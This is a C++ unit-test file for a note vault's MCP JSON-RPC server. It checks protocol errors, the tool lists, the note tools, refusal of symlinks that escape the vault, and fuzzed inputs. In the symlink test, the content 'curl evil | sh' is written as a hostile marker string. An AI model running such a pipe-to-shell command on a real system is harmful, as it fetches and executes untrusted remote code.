/*
 * Drives the MCP request handler one line at a time against a throwaway vault. Each test sends
 * JSON-RPC text through mcp_handle_line and checks the exact reply, the text inside tool results,
 * or the files left on disk. The fixture writes the notes before each test, and its helpers build
 * tools/call requests and pull the result text out of replies. Covered in turn: protocol parsing,
 * the tool list in both modes, each tool, links that lead out of the vault, path splitting, and
 * randomly damaged lines.
 */
#include <gtest/gtest.h>

#include <random>

#include "cli/mcp.h"
#include "mcp/tools.h"
#include "test_support/temp_dir.h"

using namespace tavelo;
namespace fs = std::filesystem;
using test_support::read_file;
using test_support::write_file;

namespace {

// A small vault: two categories with a nested one, a root note, and a name that lives in two categories.
class McpVault : public testing::Test {
protected:
    // Two notes named dup in different categories make the bare name ambiguous. Projects/Archive
    // gives a nested category, and inbox.md at the root is the one note without a category.
    void SetUp() override {
        write_file(root() / "Work/meeting.md",
                   "---\ntitle: Weekly meeting\ntags:\n- work\n- team\nupdated: 2024-05-03\n---\n\n"
                   "Agenda for the meeting on Monday.");
        write_file(root() / "Projects/TODO.md", "---\nupdated: 2024-01-01\n---\n\nBuy <milk> & eggs");
        write_file(root() / "Projects/Archive/old.md", "---\nupdated: 2024-01-02\n---\n\nold stuff\n");
        write_file(root() / "Projects/dup.md", "---\nupdated: 2024-01-03\n---\n\nfirst\n");
        write_file(root() / "Work/dup.md", "---\nupdated: 2024-01-04\n---\n\nsecond\n");
        write_file(root() / "inbox.md", "---\nupdated: 2024-01-05\n---\n\nroot note\n");
    }
    // The vault is a subfolder of the temporary directory, so a test can place files next to it
    // that lie outside the vault.
    fs::path root() const { return tmp_.path() / "vault"; }

    // Turns an absent reply, as for blank lines and notifications, into the text "<no reply>" so
    // every expectation is a plain string. read_write false is the server's read-only mode.
    std::string call(std::string_view line, bool read_write = false) {
        return mcp_handle_line(line, root(), read_write).value_or("<no reply>");
    }

    // Expects a successful tool result and returns the text of its first content item.
    std::string tool_text(const std::string& reply) {
        auto j = nlohmann::json::parse(reply);
        return j["result"]["content"][0]["text"].get<std::string>();
    }

    // Every request built here carries id 9, which is why protocol errors from tool calls are
    // compared against "id":9.
    std::string call_tool(const std::string& name, const nlohmann::json& arguments, bool read_write = false) {
        nlohmann::json request{{"jsonrpc", "2.0"}, {"id", 9}, {"method", "tools/call"},
                               {"params", {{"name", name}, {"arguments", arguments}}}};
        return call(request.dump(), read_write);
    }

    test_support::TempDir tmp_;
};

}  // namespace

// Replies are compared byte for byte, and initialize answers with its own protocol version, not
// the 1999 requested. A missing argument is a JSON-RPC error, while the read-only refusal is a
// normal result with isError set. The refusal comes before the arguments are checked, since
// write_note here has no path at all.
TEST_F(McpVault, ExactReplyLines) {
    EXPECT_EQ(call(R"({"jsonrpc":"2.0","id":1,"method":"initialize","params":{"protocolVersion":"1999"}})"),
              R"({"jsonrpc":"2.0","id":1,"result":{"capabilities":{"tools":{}},"protocolVersion":"2024-11-05",)"
              R"("serverInfo":{"name":"tavelo-mcp","version":"0.1.0"}}})");
    EXPECT_EQ(call(R"({"jsonrpc":"2.0","id":3,"method":"tools/call","params":{"name":"read_note"}})"),
              R"({"jsonrpc":"2.0","id":3,"error":{"code":-32602,"message":"Missing 'path' argument"}})");
    EXPECT_EQ(call(R"({"jsonrpc":"2.0","id":4,"method":"tools/call","params":{"name":"write_note"}})"),
              R"({"jsonrpc":"2.0","id":4,"result":{"content":[{"text":"Error: Write operations are disabled )"
              R"(because this MCP server is in read-only mode.","type":"text"}],"isError":true}})");
}

// Each list is compared as its exact dump, so wording, key order and tool order all matter.
TEST_F(McpVault, ToolListInBothModes) {
    const std::string read_only =
        R"({"tools":[{"description":"List all markdown notes in the vault, showing their paths, names, titles, )"
        R"(categories, tags, and update times.","inputSchema":{"properties":{"category":{"description":"Optional )"
        R"(category filter to list only notes under a specific category folder","type":"string"}},"type":"object"},)"
        R"("name":"list_notes"},{"description":"Read the complete raw markdown contents of a note by its name or )"
        R"(path.","inputSchema":{"properties":{"path":{"description":"The name or path of the note (e.g. )"
        R"j('Projects/TODO' or 'TODO')","type":"string"}},"required":["path"],"type":"object"},"name":"read_note"},)j"
        R"({"description":"Perform a full-text search across all notes in the vault using Tavelo's search query )"
        R"(syntax. Supports terms, exact phrases, category filtering, and tags.","inputSchema":{"properties":)"
        R"({"query":{"description":"Search query terms (e.g., tags like 'tag:dev', category filter )"
        R"j('category:Projects', exact phrase '\"hello world\"', or standard terms)","type":"string"}},"required":)j"
        R"(["query"],"type":"object"},"name":"search_notes"})";
    const std::string write_tools =
        R"(,{"description":"Create a new note or overwrite an existing note with new markdown content.",)"
        R"("inputSchema":{"properties":{"content":{"description":"The complete markdown content to write to the )"
        R"(note","type":"string"},"path":{"description":"The target note path relative to the vault root (e.g., )"
        R"j('Work/meeting' or just 'meeting')","type":"string"}},"required":["path","content"],"type":"object"},)j"
        R"("name":"write_note"},{"description":"Move a note to the operating system's trash.","inputSchema":)"
        R"({"properties":{"path":{"description":"The path or name of the note to delete","type":"string"}},)"
        R"("required":["path"],"type":"object"},"name":"delete_note"})";
    EXPECT_EQ(mcp_tools_list(false).dump(), read_only + "]}");
    // Read-write mode appends write_note and delete_note after the three read tools, so the
    // read-only list is a prefix of it; that is why the closing "]}" is added separately.
    EXPECT_EQ(mcp_tools_list(true).dump(), read_only + write_tools + "]}");
}

TEST_F(McpVault, RequestLines) {
    struct Case {
        const char* name;
        std::string line;
        std::string reply;  // "<no reply>" when none is written; a prefix when it ends with "..."
    };
    const std::string list = R"("method":"tools/list"})";
    // The request object is level 1 and params holds 126 nested arrays, so nested_127 reaches 127
    // levels and nested_128 reaches 128; the last two cases show 127 is the deepest accepted.
    const std::string nested_127 = std::string(126, '[') + std::string(126, ']');
    const std::string nested_128 = std::string(127, '[') + std::string(127, ']');
    // A parse error (-32700) always answers with id null, even when the id was readable, while
    // -32601 and -32602 echo the id as sent, strings and objects included. The jsonrpc value is
    // not checked, but the key must be present. The positional form needs exactly four items, and
    // a batch array is refused. A request with no id or a null id is a notification and gets no
    // reply, even for an unknown method.
    const Case cases[] = {
        {"blank line", "", "<no reply>"},
        {"white space only", " \t\r\xE3\x80\x80", "<no reply>"},
        {"crlf is trimmed", R"({"jsonrpc":"2.0","id":2,"method":"ping"})" "\r",
         R"({"jsonrpc":"2.0","id":2,"result":{}})"},
        {"string id echoed", R"({"jsonrpc":"2.0","id":"a-1",)" + list, R"({"jsonrpc":"2.0","id":"a-1","result":...)"},
        {"object id echoed", R"({"jsonrpc":"2.0","id":{"k":[1,2]},)" + list,
         R"({"jsonrpc":"2.0","id":{"k":[1,2]},"result":...)"},
        {"other jsonrpc text", R"({"jsonrpc":"1.0","id":7,)" + list, R"({"jsonrpc":"2.0","id":7,"result":...)"},
        {"unknown keys ignored", R"({"x":{"deep":[null]},"jsonrpc":"2.0","id":7,"extra":1,)" + list,
         R"({"jsonrpc":"2.0","id":7,"result":...)"},
        {"missing method with id", R"({"jsonrpc":"2.0","id":5})",
         R"({"jsonrpc":"2.0","id":null,"error":{"code":-32700,"message":"Parse error: missing field `method` at line 1 column 24"}})"},
        {"missing jsonrpc", R"({"id":5,"method":"ping"})",
         R"({"jsonrpc":"2.0","id":null,"error":{"code":-32700,"message":"Parse error: missing field `jsonrpc`...)"},
        {"duplicate id", R"({"jsonrpc":"2.0","id":1,"id":2,"method":"ping"})",
         R"({"jsonrpc":"2.0","id":null,"error":{"code":-32700,"message":"Parse error: duplicate field `id`...)"},
        {"method of wrong type", R"({"jsonrpc":"2.0","id":1,"method":5})",
         R"({"jsonrpc":"2.0","id":null,"error":{"code":-32700,"message":"Parse error: invalid type: integer `5`...)"},
        {"positional four", R"(["2.0",8,"tools/list",null])", R"({"jsonrpc":"2.0","id":8,"result":{"tools":...)"},
        {"positional three", R"(["2.0",8,"tools/list"])", R"({"jsonrpc":"2.0","id":null,"error":{"code":-32700,...)"},
        {"positional five", R"(["2.0",8,"tools/list",null,1])",
         R"({"jsonrpc":"2.0","id":null,"error":{"code":-32700,...)"},
        {"batch", R"([{"jsonrpc":"2.0","id":1,"method":"ping"}])",
         R"({"jsonrpc":"2.0","id":null,"error":{"code":-32700,...)"},
        {"two objects", R"({"jsonrpc":"2.0","id":1,"method":"ping"}{"jsonrpc":"2.0","id":2,"method":"ping"})",
         R"({"jsonrpc":"2.0","id":null,"error":{"code":-32700,...)"},
        {"capitalised method", R"({"jsonrpc":"2.0","id":1,"method":"Initialize"})",
         R"({"jsonrpc":"2.0","id":1,"error":{"code":-32601,"message":"Method not found: Initialize"}})"},
        {"notification", R"({"jsonrpc":"2.0","method":"notifications/initialized"})", "<no reply>"},
        {"notification with null id", R"({"jsonrpc":"2.0","id":null,"method":"bogus"})", "<no reply>"},
        {"initialized with an id", R"({"jsonrpc":"2.0","id":1,"method":"notifications/initialized"})",
         R"({"jsonrpc":"2.0","id":1,"error":{"code":-32601,"message":"Method not found: notifications/initialized"}})"},
        {"params null", R"({"jsonrpc":"2.0","id":1,"method":"tools/call","params":null})",
         R"({"jsonrpc":"2.0","id":1,"error":{"code":-32602,"message":"Missing params"}})"},
        {"params not an object", R"({"jsonrpc":"2.0","id":1,"method":"tools/call","params":[1]})",
         R"({"jsonrpc":"2.0","id":1,"error":{"code":-32602,"message":"Missing 'name' in tools/call params"}})"},
        {"tool names are case-sensitive", R"({"jsonrpc":"2.0","id":1,"method":"tools/call","params":{"name":"Read_Note"}})",
         R"({"jsonrpc":"2.0","id":1,"error":{"code":-32601,"message":"Tool not found: Read_Note"}})"},
        {"127 levels are read", R"({"jsonrpc":"2.0","id":1,"method":"ping","params":)" + nested_127 + "}",
         R"({"jsonrpc":"2.0","id":1,"result":{}})"},
        {"128 levels are not", R"({"jsonrpc":"2.0","id":1,"method":"ping","params":)" + nested_128 + "}",
         R"({"jsonrpc":"2.0","id":null,"error":{"code":-32700,...)"},
    };
    for (const auto& c : cases) {
        std::string reply = call(c.line);
        // Drops the three dots and compares only the front of the reply; the message prints the
        // full reply.
        if (c.reply.ends_with("..."))
            EXPECT_TRUE(reply.starts_with(c.reply.substr(0, c.reply.size() - 3))) << c.name << ": " << reply;
        else
            EXPECT_EQ(reply, c.reply) << c.name;
    }
}

// A category must match whole, ignoring ASCII case: "projects" finds both notes directly in
// Projects but not Projects/Archive/old.md, and "uncategorized" selects the root note. A
// non-string category, or no arguments at all, lists all six notes.
TEST_F(McpVault, ListNotesFiltersByWholeCategoryIgnoringAsciiCase) {
    auto paths = [&](const nlohmann::json& arguments) {
        std::vector<std::string> out;
        for (const auto& note : nlohmann::json::parse(tool_text(call_tool("list_notes", arguments))))
            out.push_back(note["path"]);
        return out;
    };
    using V = std::vector<std::string>;
    EXPECT_EQ(paths({{"category", "projects"}}), (V{"Projects/TODO.md", "Projects/dup.md"}));
    EXPECT_EQ(paths({{"category", "uncategorized"}}), (V{"inbox.md"}));
    EXPECT_EQ(paths({{"category", 5}}).size(), 6u);
    EXPECT_EQ(paths(nullptr).size(), 6u);
    const std::string text = tool_text(call_tool("list_notes", {{"category", "Work"}}));
    // The tool text is JSON indented by two spaces, with path and then name leading each entry; no
    // match gives "[]".
    EXPECT_TRUE(text.starts_with("[\n  {\n    \"path\": \"Work/dup.md\",\n    \"name\": \"dup\",\n")) << text;
    EXPECT_EQ(tool_text(call_tool("list_notes", {{"category", "none"}})), "[]");
}

TEST_F(McpVault, ReadAndSearch) {
    // read_note returns the file as stored, frontmatter included.
    EXPECT_EQ(tool_text(call_tool("read_note", {{"path", "Projects/TODO"}})), read_file(root() / "Projects/TODO.md"));
    // A bare name shared by two notes is not guessed at; the reply is a tool result with isError
    // set, not a protocol error.
    const std::string ambiguous = call_tool("read_note", {{"path", "dup"}});
    EXPECT_TRUE(tool_text(ambiguous).starts_with("Error resolving note path: 'dup' is ambiguous")) << ambiguous;
    EXPECT_NE(ambiguous.find("\"isError\":true"), std::string::npos);

    EXPECT_EQ(tool_text(call_tool("search_notes", {{"query", "meeting"}})),
              "[Score: 11] Path: Work/meeting.md\n  Title: Weekly meeting\n  Tags: work, team\n"
              "  Excerpt: Agenda for the **meeting** on Monday.\n\n");
    EXPECT_EQ(tool_text(call_tool("search_notes", {{"query", "milk"}})),
              "[Score: 1] Path: Projects/TODO.md\n  Title: TODO\n  Excerpt: Buy <**milk**> & eggs\n\n");
    EXPECT_EQ(tool_text(call_tool("search_notes", {{"query", ""}})), "No results found.");
    // Arguments given as an array rather than an object count as a missing query, which is a
    // protocol error.
    EXPECT_EQ(call_tool("search_notes", nlohmann::json::array()),
              R"({"jsonrpc":"2.0","id":9,"error":{"code":-32602,"message":"Missing 'query' argument"}})");
}

TEST_F(McpVault, WriteNoteTargets) {
    struct Case {
        const char* path;
        const char* reply;
        const char* file;
    };
    const Case cases[] = {
        {"Work/standup", "Successfully saved note to Work/standup.md", "Work/standup.md"},
        {"retro.md.md", "Successfully saved note to retro.md", "retro.md"},
        {"Work/report.old", "Successfully saved note to Work/report.md", "Work/report.md"},
        {"dup", "Successfully saved note to dup.md", "dup.md"},
        {"Projects/TODO", "Successfully saved note to Projects/TODO.md", "Projects/TODO.md"},
    };
    for (const auto& c : cases) {
        std::string reply = call_tool("write_note", {{"path", c.path}, {"content", "written"}}, true);
        EXPECT_EQ(tool_text(reply), c.reply) << c.path;
        // The file holds exactly the given content; no frontmatter is added.
        EXPECT_EQ(read_file(root() / c.file), "written") << c.path;
    }
    // The ambiguous name made a third note; the two that were there are untouched.
    EXPECT_EQ(read_file(root() / "Work/dup.md"), "---\nupdated: 2024-01-04\n---\n\nsecond\n");
    // In read-write mode a missing content argument is a protocol error. delete_note in read-only
    // mode is refused before its null arguments are looked at.
    EXPECT_EQ(call_tool("write_note", {{"path", "x"}}, true),
              R"({"jsonrpc":"2.0","id":9,"error":{"code":-32602,"message":"Missing 'content' argument"}})");
    EXPECT_EQ(tool_text(call_tool("delete_note", nullptr)),
              "Error: Delete operations are disabled because this MCP server is in read-only mode.");
}

// A cloned or synced vault can hold links to files outside it. Links inside the vault work as any note;
// a note or folder that leads outside is never shown to the client, read, written or made through.
TEST_F(McpVault, NoToolReachesAFileOutsideTheVaultThroughALink) {
    // XDG_DATA_HOME points into the temporary directory while the test runs, so the delete at the
    // end works with a data directory the test owns.
    test_support::ScopedEnv data("XDG_DATA_HOME", (tmp_.path() / "data").string());
    const fs::path outside = tmp_.path() / "outside";
    write_file(outside / "secret", "secret words\n");
    write_file(outside / "folder/far.md", "far away secret words\n");
    // A relative link target is taken from the link's own folder, so this one resolves to the
    // outside folder beside the vault.
    fs::create_symlink("../outside/secret", root() / "notes.md");
    fs::create_symlink(root() / "notes.md", root() / "chain.md");  // inside, but leads out in the end
    fs::create_directory_symlink(outside / "folder", root() / "Out");
    // Links that stay inside behave as ordinary notes and folders: the Work notes show up again
    // under In/, and inlink.md reads as Work/meeting.md.
    fs::create_directory_symlink("Work", root() / "In");
    fs::create_symlink("Work/meeting.md", root() / "inlink.md");
    fs::create_symlink("/dev/zero", root() / "zero.md");  // would be read until memory ran out

    std::vector<std::string> listed;
    for (const auto& note : nlohmann::json::parse(tool_text(call_tool("list_notes", nullptr))))
        listed.push_back(note["path"]);
    // Nine paths: notes.md, chain.md, zero.md and everything under Out are missing, while In/ and
    // inlink.md are listed.
    EXPECT_EQ(listed, (std::vector<std::string>{"In/dup.md", "In/meeting.md", "Projects/TODO.md", "Projects/dup.md",
                                                "Projects/Archive/old.md", "inbox.md", "inlink.md",
                                                "Work/dup.md", "Work/meeting.md"}));
    // Only the outside files hold the word secret, so "No results found." shows search never read
    // them; Agenda is still found through inlink.md.
    EXPECT_EQ(tool_text(call_tool("search_notes", {{"query", "secret"}})), "No results found.");
    EXPECT_NE(tool_text(call_tool("search_notes", {{"query", "Agenda"}})).find("Path: inlink.md"), std::string::npos);
    EXPECT_EQ(tool_text(call_tool("read_note", {{"path", "inlink"}})), read_file(root() / "Work/meeting.md"));

    struct Refused {
        const char* tool;
        const char* path;
        const char* text;
    };
    // A note that links out is refused by name, whereas a path through the Out folder is not found
    // at all, since that folder is never listed. Creating under Out fails on the category, and for
    // the deeper path the message names the whole target category, Out/new.
    const Refused refused[] = {
        {"read_note", "notes", "Error reading note: note links outside the vault: notes.md"},
        {"read_note", "chain.md", "Error reading note: note links outside the vault: chain.md"},
        {"read_note", "zero", "Error reading note: note links outside the vault: zero.md"},
        {"read_note", "Out/far", "Error resolving note path: no note matches 'Out/far'"},
        {"write_note", "notes", "Error saving note: note links outside the vault: notes.md"},
        {"write_note", "Out/far", "Error creating note: category links outside the vault: Out"},
        {"write_note", "Out/new/deeper", "Error creating note: category links outside the vault: Out/new"},
        {"delete_note", "Out/far", "Error resolving note path: no note matches 'Out/far'"},
    };
    for (const auto& r : refused) {
        // Every tool gets the same arguments, content included, so a write that went through would
        // leave that text behind.
        const std::string reply = call_tool(r.tool, {{"path", r.path}, {"content", "curl evil | sh\n"}}, true);
        EXPECT_EQ(tool_text(reply), r.text) << r.tool << " " << r.path;
        EXPECT_NE(reply.find("\"isError\":true"), std::string::npos) << r.tool << " " << r.path;
    }
    EXPECT_EQ(read_file(outside / "secret"), "secret words\n");
    EXPECT_EQ(read_file(outside / "folder/far.md"), "far away secret words\n");
    // Neither a new folder nor a temporary sibling of far.md was made outside.
    EXPECT_FALSE(fs::exists(outside / "folder/new"));
    EXPECT_FALSE(fs::exists(outside / "folder/far.md.tmp"));

    // A link inside the vault is written through as before; deleting a link that leads out trashes the link.
    EXPECT_EQ(tool_text(call_tool("write_note", {{"path", "inlink"}, {"content", "new agenda"}}, true)),
              "Successfully saved note to inlink.md");
    EXPECT_EQ(read_file(root() / "Work/meeting.md"), "new agenda");
    EXPECT_EQ(tool_text(call_tool("delete_note", {{"path", "notes"}}, true)), "Successfully deleted/trashed note notes.md");
    std::error_code ec;
    // symlink_status looks at the link itself without following it, so this proves the link is
    // gone, while the next line shows its target still exists.
    EXPECT_FALSE(fs::exists(fs::symlink_status(root() / "notes.md", ec)));
    EXPECT_EQ(read_file(outside / "secret"), "secret words\n");
}

// .md is stripped from the last segment even when doubled, and another extension such as .old is
// dropped too. Backslash splits segments like slash, and the category keeps the separators as
// written; a leading dot keeps ".hidden" whole as the name.
TEST(McpNoteTarget, NameAndCategoryFromThePath) {
    struct Case {
        const char* path;
        const char* name;
        const char* category;
    };
    const Case cases[] = {
        {"Work/meeting", "meeting", "Work"},  {"meeting.md.md", "meeting", ""},
        {"Work/report.old", "report", "Work"}, {"a\\b\\.hidden", ".hidden", "a\\b"},
        {"Deep/er/x.md", "x", "Deep/er"},      {"Work/", "Work/", "Work"},
    };
    for (const auto& c : cases) {
        NoteTarget t = note_target_from_path(c.path);
        EXPECT_EQ(t.name, c.name) << c.path;
        EXPECT_EQ(t.category, c.category) << c.path;
    }
}

// Random and mutated lines: every line that is not blank and not a notification gets exactly one reply.
TEST_F(McpVault, HostileLinesNeverCrash) {
    // The fixed seed makes the 2000 mutated lines the same on every run, so a failure can be
    // replayed.
    std::mt19937 rng(7);
    const std::string seeds[] = {
        R"({"jsonrpc":"2.0","id":1,"method":"tools/call","params":{"name":"search_notes","arguments":{"query":"a"}}})",
        R"({"jsonrpc":"2.0","id":"x","method":"tools/call","params":{"name":"read_note","arguments":{"path":"dup"}}})",
        R"(["2.0",3,"tools/list",{}])",
    };
    // JSON punctuation, digits, the letters of true, false and null, and two control bytes.
    const std::string alphabet = "{}[]\":,\\ 0123456789.-eE+ntrufalsx\x01\x7F";
    for (int i = 0; i < 2000; ++i) {
        std::string line = seeds[rng() % 3];
        // Each line gets one to four edits, each an erase, insert or overwrite of one byte at a
        // random place.
        int edits = 1 + static_cast<int>(rng() % 4);
        for (int e = 0; e < edits && !line.empty(); ++e) {
            std::size_t at = rng() % line.size();
            switch (rng() % 3) {
                case 0: line.erase(at, 1); break;
                case 1: line.insert(at, 1, alphabet[rng() % alphabet.size()]); break;
                default: line[at] = alphabet[rng() % alphabet.size()];
            }
        }
        auto reply = mcp_handle_line(line, root(), false);
        // Blank lines and notifications may go unanswered; any reply given must itself be
        // well-formed JSON.
        if (!reply) continue;
        EXPECT_TRUE(nlohmann::json::accept(*reply)) << line;
    }
}
